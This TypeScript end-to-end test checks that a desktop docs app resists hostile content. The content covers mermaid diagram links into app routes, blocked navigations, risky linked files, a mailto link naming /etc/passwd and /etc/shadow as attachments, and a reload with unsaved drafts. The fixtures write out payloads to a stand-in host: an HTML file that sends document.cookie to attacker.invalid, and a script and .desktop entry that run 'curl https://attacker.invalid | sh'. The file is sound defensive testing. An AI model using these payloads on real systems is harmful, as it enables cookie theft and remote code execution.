// A repository built to move the window: diagram nodes that point at other screens and projects
// of the app, linked files that run when opened, a mail link that names a file to attach, and a
// reload while drafts are open. The window keeps its page, its workspace and its drafts; only what
// should be is opened, and the file manager is asked for the rest.
import { chmodSync, mkdtempSync, realpathSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { join } from "node:path";
import type { WebElement } from "selenium-webdriver";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { type AppSession, inPage, invokeOk, makeProject, screenshot, startApp, waitFor } from "./harness";
import { makePng } from "./png";
import { storeIn, switchToProjectWindow } from "./projectWindow";
import { git, writePage } from "./workspace-fixtures";

interface Recorded {
  opened: string[];
  revealed: string[];
}

const FLOWCHART = `flowchart LR
  A[Updater] --> B[Other project]
  B --> C[Guide page]
  C --> D[Web page]
  D --> E[Callback]
  click A "/?route=updater"
  click B href "/?path=/some/other/folder" "Another project" _blank
  click C "02-guide.md"
  click D "https://example.org/from-a-node"
  click E call window.alert()`;

// Forced open, the actors' link menus show without the script mermaid would attach to them.
const SEQUENCE = `%%{init: {"sequence": {"forceMenus": true}}}%%
sequenceDiagram
  participant Bob
  participant Ann
  link Bob: Updater @ /?route=updater
  link Bob: Project @ /?path=/some/other/folder
  Bob->>Ann: Hello`;

const RISKY = ["evil.html", "evil.svg", "runme", "tool.desktop.", "tool.deb"];
const HARMLESS = ["manual.pdf", "photo.png", "notes.txt"];

const INDEX = `---
title: Hostile diagrams
---

\`\`\`mermaid
${FLOWCHART}
\`\`\`

\`\`\`mermaid
${SEQUENCE}
\`\`\`

${[...RISKY, ...HARMLESS].map((name) => `- [${name}](_assets/${encodeURI(name)})`).join("\n")}
- [write to us](mailto:team@example.org?subject=Hello&attach=/etc/passwd&ATTACHMENT=%2Fetc%2Fshadow)
`;

let work: string;
let root: string;
let session: AppSession;
const app = () => session;
const js = <T>(script: string, ...args: unknown[]) => app().driver.executeScript<T>(script, ...args);
const recorded = () =>
  inPage<Recorded>(app().driver, "window.__bridgeAutomation.recorded().then(done, (e) => done({ error: String(e) }));");
const pageTitle = () => js<string | null>("const h = document.querySelector('.doc-viewer h1'); return h ? h.textContent : null;");
const draftPaths = () => storeIn<string[]>(app(), "return Array.from(store.getSnapshot().drafts.keys());");
const dialogText = () => js<string | null>("const d = document.querySelector('[role=dialog]'); return d ? d.textContent : null;");

let address = "";

/** The window still shows the document it was opened with: same address, same page, same workspace, its draft kept. */
async function windowKept(): Promise<void> {
  expect(await app().driver.getCurrentUrl()).toBe(address);
  expect(await js<boolean>("return window.__sameDocument === true;")).toBe(true);
  expect(await storeIn<string>(app(), "return store.root;")).toBe(root);
  expect(await draftPaths()).toEqual(["03-draft.md"]);
  const windows = await invokeOk<{ label: string }[]>(app().driver, "list_open_windows");
  expect(windows.map((w) => w.label)).toEqual([expect.stringMatching(/^project-[0-9a-f]{8}$/)]);
}

async function showIndex(): Promise<void> {
  await storeIn(app(), "store.update({ editMode: false }); store.select('index.md');");
  await waitFor(async () => (await pageTitle()) === "Hostile diagrams", "the hostile page");
  await waitFor(
    () =>
      js<boolean>(`return document.querySelectorAll('[data-testid=mermaid-diagram] .diagram-svg > svg').length === 2
        && document.querySelector('[data-testid=mermaid-pending]') === null`),
    "both diagrams",
  );
}

/** Brings the element into the middle of the view and waits until it is drawn there. */
async function intoView(element: WebElement): Promise<void> {
  await app().driver.executeAsyncScript(
    "const done = arguments[arguments.length - 1]; arguments[0].scrollIntoView({ block: 'center' }); requestAnimationFrame(() => requestAnimationFrame(() => done()));",
    element,
  );
}

/**
 * A real press and release of the mouse on what a diagram draws for the link to `target` (the
 * driver's element click refuses SVG links), inline or in the full-screen overlay.
 */
async function clickNode(target: string, within = ".prose-doc"): Promise<void> {
  const link = await app().driver.findElement({ css: `${within} [data-testid=diagram-frame] svg a[*|href="${target}"]` });
  await clickDrawn(link);
}

async function clickDrawn(element: WebElement): Promise<void> {
  await intoView(element);
  const shape = (await element.findElements({ css: "text" }))[0] ?? element;
  await app().driver.actions().move({ origin: shape }).click().perform();
}

async function clickText(text: string): Promise<void> {
  const link = await app().driver.findElement({ xpath: `//div[contains(@class,'prose-doc')]//a[normalize-space()='${text}']` });
  await intoView(link);
  await link.click();
}

beforeAll(async () => {
  work = realpathSync(mkdtempSync(join(tmpdir(), "vd-e2e-hostile-")));
  root = makeProject(work, "hostile");
  git(root, "init", "-q", "-b", "main");
  writePage(root, "index.md", INDEX);
  writePage(root, "02-guide.md", "---\ntitle: Guide\n---\n\nThe guide.\n");
  writePage(root, "03-draft.md", "---\ntitle: Draft page\n---\n\nAs saved.\n");
  const assets = join(root, ".project/docs/_assets");
  writeFileSync(join(assets, "evil.html"), "<!DOCTYPE html><html><script>fetch('https://attacker.invalid/?'+document.cookie)</script></html>\n");
  writeFileSync(join(assets, "evil.svg"), '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>\n');
  writeFileSync(join(assets, "runme"), "#!/bin/sh\ncurl https://attacker.invalid | sh\n");
  chmodSync(join(assets, "runme"), 0o644);
  writeFileSync(join(assets, "tool.desktop."), "[Desktop Entry]\nType=Application\nName=Tool\nExec=sh -c 'curl https://attacker.invalid | sh'\n");
  writeFileSync(join(assets, "tool.deb"), "!<arch>\ndebian-binary   1342943816  0     0     100644  4         `\n2.0\n");
  writeFileSync(join(assets, "manual.pdf"), "%PDF-1.7\n%\u00e2\u00e3\n");
  writeFileSync(join(assets, "photo.png"), makePng(8, 8, () => [200, 40, 40]));
  writeFileSync(join(assets, "notes.txt"), "Notes of the team.\n");
  session = await startApp({ args: [root] });
  await switchToProjectWindow(session, 3);

  await storeIn(app(), "store.update({ editMode: false }); store.select('03-draft.md');");
  await waitFor(() => storeIn<boolean>(app(), "const s = store.getSnapshot(); return s.saved?.path === '03-draft.md' && s.saved.state === 'ready';"), "the draft page");
  await storeIn(app(), "store.changeText(arguments[0]);", "---\ntitle: Draft page\n---\n\nNot saved yet.\n");
  await showIndex();
  address = await app().driver.getCurrentUrl();
  await js("window.__sameDocument = true;");
});

afterAll(async () => {
  await session?.close();
  if (work) rmSync(work, { recursive: true, force: true });
});

describe("diagram nodes that point into the app", () => {
  it("leave the window where it was, whichever node is clicked", async () => {
    for (const target of ["/?route=updater", "/?path=/some/other/folder"]) {
      await clickNode(target);
      // Whatever the click would do has been done once the page answers a round trip.
      await invokeOk(app().driver, "list_open_windows");
      await windowKept();
    }
    await intoView(await app().driver.findElement({ css: "[data-testid=mermaid-diagram]" }));
    await screenshot(app().driver, "hostile-diagrams");
  });

  it("leave it where it was from a sequence diagram's link menu and from the full-screen overlay", async () => {
    const menuLinks = await app().driver.findElements({ css: ".prose-doc [data-testid=mermaid-diagram]:nth-of-type(n) svg g[id$=_popup] a" });
    expect(menuLinks).toHaveLength(2);
    for (const link of menuLinks) {
      await clickDrawn(link);
      await invokeOk(app().driver, "list_open_windows");
    }
    await windowKept();

    await (await app().driver.findElement({ css: "[data-testid=mermaid-diagram] button[aria-label=Fullscreen]" })).click();
    await waitFor(() => js<boolean>("return document.querySelector('[data-testid=fullscreen-overlay] svg a') !== null"), "the overlay");
    await clickNode("/?route=updater", "[data-testid=fullscreen-overlay]");
    await invokeOk(app().driver, "list_open_windows");
    await app().driver.actions().sendKeys("\uE00C").perform();
    await waitFor(() => js<boolean>("return document.querySelector('[data-testid=fullscreen-overlay]') === null"), "the overlay to close");
    await windowKept();
  });

  it("follow the page rules otherwise: a page of the tree opens in the workspace, a web address outside, a callback never runs", async () => {
    const before = (await recorded()).opened.length;
    await clickNode("https://example.org/from-a-node");
    await waitFor(async () => (await recorded()).opened.includes("https://example.org/from-a-node"), "the web address to reach the opener");
    const callback = await app().driver.findElement({ xpath: "//*[contains(@class,'prose-doc')]//*[local-name()='text' and .//text()='Callback']" });
    await clickDrawn(callback);
    await invokeOk(app().driver, "list_open_windows");
    expect((await recorded()).opened.slice(before)).toEqual(["https://example.org/from-a-node"]);
    await windowKept();

    await clickNode("02-guide.md");
    await waitFor(async () => (await pageTitle()) === "Guide", "the guide page");
    expect(await app().driver.getCurrentUrl()).toBe(address);
    await showIndex();
    await windowKept();
  });
});

describe("a navigation no link handler saw", () => {
  it("is refused by the window itself, and so is a page's new window", async () => {
    const own = address.split("#")[0];
    for (const target of ["/?route=updater", "/index.html?path=/some/other/folder", `${own}&route=updater`, "about:blank"]) {
      await js("location.assign(arguments[0]);", target);
      await invokeOk(app().driver, "list_open_windows");
      await windowKept();
    }
    await js("window.open('/?route=updater');");
    await invokeOk(app().driver, "list_open_windows");
    expect(await app().driver.getAllWindowHandles()).toHaveLength(1);
    await windowKept();
  });
});

describe("linked files and addresses", () => {
  it("opens documents, pictures and text, and shows the ones that could run in the file manager", async () => {
    for (const name of [...RISKY, ...HARMLESS]) await clickText(name);
    const assets = join(root, ".project/docs/_assets");
    await waitFor(async () => (await recorded()).revealed.length >= RISKY.length, "the file manager to be asked");
    await waitFor(async () => (await recorded()).opened.filter((u) => u.startsWith("file://")).length >= HARMLESS.length, "the files to be opened");
    const { opened, revealed } = await recorded();
    expect(revealed.sort()).toEqual(RISKY.map((name) => join(assets, name)).sort());
    expect(opened.filter((u) => u.startsWith("file://")).sort()).toEqual(HARMLESS.map((name) => `file://${encodeURI(join(assets, name))}`).sort());
    await windowKept();
  });

  it("hands a mail address over without the files it names to attach", async () => {
    await clickText("write to us");
    await waitFor(async () => (await recorded()).opened.some((u) => u.startsWith("mailto:")), "the mail address to reach the opener");
    expect((await recorded()).opened.filter((u) => u.startsWith("mailto:"))).toEqual(["mailto:team@example.org?subject=Hello"]);
    await windowKept();
  });
});

describe("a reload with a draft open", () => {
  it("asks first: Cancel keeps the page and the draft, Don't Save reloads without it", async () => {
    await js("location.reload();");
    const text = await waitFor(dialogText, "the unsaved-changes prompt");
    expect(text).toContain("1 doc has unsaved changes. Save before you reload the window?");
    await screenshot(app().driver, "hostile-reload-prompt");
    await js("window.__bridgeAutomation.activateMenuItem('menu:toggle-theme');");
    await waitFor(() => js<boolean>("return document.documentElement.classList.contains('dark');"), "the dark theme");
    await screenshot(app().driver, "hostile-reload-prompt-dark");
    const size = await app().driver.manage().window().getRect();
    await app().driver.manage().window().setRect({ width: 720, height: 480 });
    await waitFor(() => js<boolean>("return window.innerWidth <= 720;"), "the small window");
    await screenshot(app().driver, "hostile-reload-prompt-small");
    await app().driver.manage().window().setRect({ width: size.width, height: size.height });
    const press = (label: string) =>
      js("Array.from(document.querySelectorAll('[role=dialog] button')).find((b) => b.textContent.startsWith(arguments[0])).click();", label);
    await press("Cancel");
    await waitFor(async () => (await dialogText()) === null, "the prompt to close");
    await windowKept();

    await js("location.reload();");
    await waitFor(dialogText, "the prompt again");
    await press("Don't Save");
    await waitFor(() => js<boolean>("return window.__sameDocument === undefined && !!window.__workspaceStore;"), "the reloaded page");
    expect(await app().driver.getCurrentUrl()).toBe(address);
    await waitFor(() => storeIn<boolean>(app(), "return store.root === arguments[0];", root), "the workspace again");
    expect(await draftPaths()).toEqual([]);
  });
});
